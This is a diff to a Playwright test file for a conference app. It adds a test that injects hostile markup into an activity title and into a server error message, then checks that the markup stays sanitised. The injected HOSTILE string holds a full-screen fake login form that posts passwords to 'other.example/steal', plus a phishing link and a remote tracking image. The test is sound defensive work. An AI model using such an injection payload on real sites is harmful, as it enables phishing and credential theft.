@@ -3,8 +3,13 @@
  * every execution, the page's policy reports every blocked attempt, and links keep only http,
  * https, mailto and tel.
  */
-import { expect, test, type Browser, type Page } from '@playwright/test';
-import { logInThroughForm, startAndAcceptTerms } from './support/appSteps';
+import { type Browser, expect, type Locator, type Page, test } from '@playwright/test';
+import {
+  logInThroughForm,
+  openFromMenu,
+  resetFaults,
+  startAndAcceptTerms,
+} from './support/appSteps';
 import { CONFERENCE, DEMO_LOGINS, demo } from './support/demo';
 
 const payloads: Record<string, (id: string) => string> = {
@@ -82,6 +87,7 @@ async function installProbe(page: Page): Promise<void> {
   });
 }
 
+// The probe is always installed before it is read; the page's types do not know it.
 const readProbe = (page: Page) =>
   page.evaluate(() => (window as unknown as { __probe: Probe }).__probe);
 
@@ -95,11 +101,6 @@ async function publishNews(browser: Browser, title: string, text: string, publis
   await organisers.getByRole('button', { name: 'Publish and notify' }).click();
   await expect(organisers.getByRole('status')).toContainText('Published');
   await organisers.close();
-}
-
-async function choose(page: Page, entry: string): Promise<void> {
-  await page.locator('.menuButton').click();
-  await page.locator('.optionsMenu').getByRole('menuitem', { name: entry }).click();
 }
 
 /**
@@ -121,8 +122,87 @@ test.beforeEach(async () => {
   await demo.reset();
 });
 
-test.afterEach(async () => {
-  await demo.clearFaults();
+test.afterEach(resetFaults);
+
+/** Markup that tries to leave its box: a style sheet, a covering fake login, a remote picture. */
+const HOSTILE =
+  '<style>.sessionEntryRow{display:none !important}</style>' +
+  '<a href="https://other.example/phish">Opening</a>' +
+  '<div style="position:fixed;inset:0;background:#c00;z-index:9999">' +
+  '<form action="https://other.example/steal"><input type="password" placeholder="Password">' +
+  '</form></div><img src="https://other.example/pixel.png">';
+
+/** Taps a link that leads to another site: it opens in a new tab, which is closed again. */
+async function followToNewTab(page: Page, link: Locator): Promise<void> {
+  const tab = page.waitForEvent('popup');
+  await link.click();
+  const opened = await tab;
+  expect(opened.url()).toBe('https://other.example/phish');
+  await opened.close();
+  // No blank frame over the app: a site of another origin is never framed.
+  await expect(page.locator('.inAppBrowser')).toHaveCount(0);
+}
+
+const twoDigits = (value: number) => String(value).padStart(2, '0');
+const dayText = (date: Date) =>
+  `${date.getFullYear()}-${twoDigits(date.getMonth() + 1)}-${twoDigits(date.getDate())}`;
+const timeText = (date: Date) => `${twoDigits(date.getHours())}:${twoDigits(date.getMinutes())}`;
+
+test('markup in an activity title and in a server message stays in its box and keeps the app', async ({
+  page,
+}) => {
+  const remote: string[] = [];
+  await page.context().route('https://other.example/**', async (route) => {
+    remote.push(route.request().url());
+    await route.fulfill({ status: 200, contentType: 'text/html', body: '<p>elsewhere</p>' });
+  });
+  // The first session of the program begins in five minutes, under the hostile title.
+  await page.route(/childpage=PRELIMINARYPROGRAM/, async (route) => {
+    const response = await route.fetch();
+    const answer = JSON.parse(Buffer.from(await response.text(), 'base64').toString('utf8')) as {
+      result: Record<string, unknown>[];
+    };
+    const start = new Date(Date.now() + 5 * 60_000);
+    Object.assign(answer.result[0]!, {
+      longname: HOSTILE,
+      shortname: HOSTILE,
+      dateofsession: dayText(start),
+      starttimeofsession: timeText(start),
+      endtimeofsession: '23:59',
+    });
+    await route.fulfill({
+      response,
+      body: Buffer.from(JSON.stringify(answer), 'utf8').toString('base64'),
+    });
+  });
+  await startAndAcceptTerms(page);
+  await logInThroughForm(page, DEMO_LOGINS.anna);
+  const appAddress = page.url();
+
+  const activity = page.locator('.schedulePanelPanelControl .sessionActivityPanelEntry').first();
+  await expect(activity).toContainText('Opening');
+  await expect(activity.locator('style, form, input, img, [style]')).toHaveCount(0);
+  await followToNewTab(page, activity.locator('a'));
+  expect(page.url()).toBe(appAddress);
+  await expect(page.locator('#loggedInPanel')).toBeVisible();
+
+  await openFromMenu(page, 'Sessions');
+  const program = page.locator('.sessionsPanelPanelControl');
+  await expect(program.locator('.sessionEntryRow').first()).toBeVisible();
+  await demo.setFault({
+    key: 'DIVIVORED/MYSCHEDULE/insert',
+    kind: 'error',
+    error: { header: 'Refused', message: HOSTILE },
+  });
+  await program.locator('.sessionSelectionCheckbox[isChecked="false"]').first().click();
+  const message = page.locator('#messageContainer .message').last();
+  await expect(message).toContainText('Opening');
+  await expect(message.locator('style, form, input, img, [style]')).toHaveCount(0);
+  await expect(page.locator('input[type="password"]:visible')).toHaveCount(0);
+  await followToNewTab(page, message.locator('a'));
+  expect(page.url()).toBe(appAddress);
+  await expect(program.locator('.sessionEntryRow').first()).toBeVisible();
+  expect(remote.filter((url) => !url.startsWith('https://other.example/phish'))).toEqual([]);
 });
 
 test('hostile markup in news and in error messages runs nowhere, and only safe links stay', async ({
@@ -138,7 +218,7 @@ test('hostile markup in news and in error messages runs nowhere, and only safe l
   await publishNews(browser, 'Programme update', corpus('news text'), 'Office');
   await startAndAcceptTerms(page);
   await logInThroughForm(page, DEMO_LOGINS.anna, CONFERENCE.icmb);
-  await choose(page, 'News');
+  await openFromMenu(page, 'News');
   const news = page.locator('.announcementsPanelPanelControl');
   await expect(news).toContainText('kept link');
 
@@ -147,7 +227,7 @@ test('hostile markup in news and in error messages runs nowhere, and only safe l
     kind: 'error',
     error: { code: 5, header: corpus('error header'), message: corpus('error message') },
   });
-  await choose(page, 'Reload app data');
+  await openFromMenu(page, 'Reload app data');
   const strip = page.locator('#messageContainer');
   await expect(strip).toContainText('kept link');
   // Give image loads, frames and toggles their chance to fire.
